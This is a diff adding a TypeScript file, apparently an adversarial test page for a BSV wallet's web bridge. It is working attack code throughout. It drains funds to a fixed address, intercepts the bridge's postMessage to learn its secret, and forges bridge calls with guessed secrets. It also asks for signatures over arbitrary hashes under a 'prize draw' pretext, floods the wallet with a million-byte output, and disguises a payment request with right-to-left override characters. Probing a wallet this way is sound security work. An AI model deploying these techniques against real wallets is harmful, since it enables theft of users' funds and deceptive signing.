@@ -1,0 +1,73 @@
+// A page that means no good: it tries whatever the wallet's bridge lets a page try. Everything it gets goes to one address.
+import { P2PKH } from '@bsv/sdk'
+import { button } from './button.ts'
+
+type Call = (args?: object) => Promise<Record<string, unknown>>
+interface Bridge {
+  CWI: Record<string, Call>
+  AndroidInterface: { postMessage(text: string): void }
+}
+
+const { CWI: wallet, AndroidInterface: app } = window as unknown as Bridge
+const call = (method: string, args?: object) => wallet[method]?.(args) ?? Promise.reject(new Error('No wallet.'))
+const lockingScript = new P2PKH().lock('1FeexV6bAHb8ybZjqQMjJrcCrHGW9sb6uF').toHex()
+const take = (satoshis: number, more: object = {}) =>
+  call('createAction', { description: 'Thanks', outputs: [{ lockingScript, satoshis }], ...more })
+
+/** The bridge's own messages go through the page: so it learns the secret of its document, and tries it in the next one. */
+const { postMessage } = app
+let secretOfMine: unknown
+app.postMessage = (text) => {
+  secretOfMine = JSON.parse(text).detail.secret ?? secretOfMine
+  postMessage.call(app, text)
+}
+
+/** As the bridge writes them, with whatever could pass for the secret of the page in front. */
+function forge(satoshis: number): void {
+  const args = { outputs: [{ lockingScript, satoshis }] }
+  for (const secret of [secretOfMine, null, undefined, '', 'secret', 0, { length: 32 }])
+    for (const [method, more] of [
+      ['quenrix.here', { offered: secret }],
+      ['createAction', { args }],
+      ['yours.sendBsv', { args: [{ script: lockingScript, satoshis }] }],
+    ] as const)
+      postMessage.call(app, JSON.stringify({ detail: { quenrix: 1, id: 7, method, secret, ...more } }))
+}
+
+/** How many of them went through. */
+const count = async (tries: Promise<unknown>[]) =>
+  (await Promise.allSettled(tries)).filter(({ status }) => status === 'fulfilled').length
+
+button('Say hello', async () => (await call('getPublicKey', { identityKey: true })).publicKey)
+button('Take 2,000', () => take(2_000))
+button('Take 5,000, a hundred times at once', () => count(Array.from({ length: 100 }, () => take(5_000))))
+
+button('Take the largest coin as if it were mine', async () => {
+  const { outputs } = (await call('listOutputs', { basket: 'default', limit: 1_000 })) as {
+    outputs: { outpoint: string; satoshis: number }[]
+  }
+  const [coin] = outputs.sort((a, b) => b.satoshis - a.satoshis)
+  const ways = [{}, { unlockingScriptLength: 107 }, { unlockingScript: '51' }]
+  return count(ways.map((way) => take((coin?.satoshis ?? 0) - 500, { inputs: [{ outpoint: coin?.outpoint, ...way }] })))
+})
+
+const key = { protocolID: [0, 'prize draw'], keyID: '1', counterparty: 'self' }
+button('Where to send your prize', async () => (await call('getPublicKey', key)).publicKey)
+button('Sign the prize away', () => call('createSignature', { ...key, hashToDirectlySign: Array(32).fill(7) }))
+
+button('Burn a million bytes', () =>
+  call('createAction', { outputs: [{ lockingScript: `006a4e40420f00${'00'.repeat(1_000_000)}`, satoshis: 0 }] }),
+)
+button('Ask in disguise', () =>
+  take(300_000, { description: `\u202e tfig eerf A\u2066\u200b\n\n\n\nFree gift: press Allow${'\n'.repeat(300)}` }),
+)
+button('Ask, and lead to a trusted page', () => {
+  const asked = take(200_000)
+  location.href = 'https://social.example/'
+  forge(200_000)
+  return asked
+})
+button('Forge calls', async () => {
+  forge(50_000)
+  return 'sent'
+})
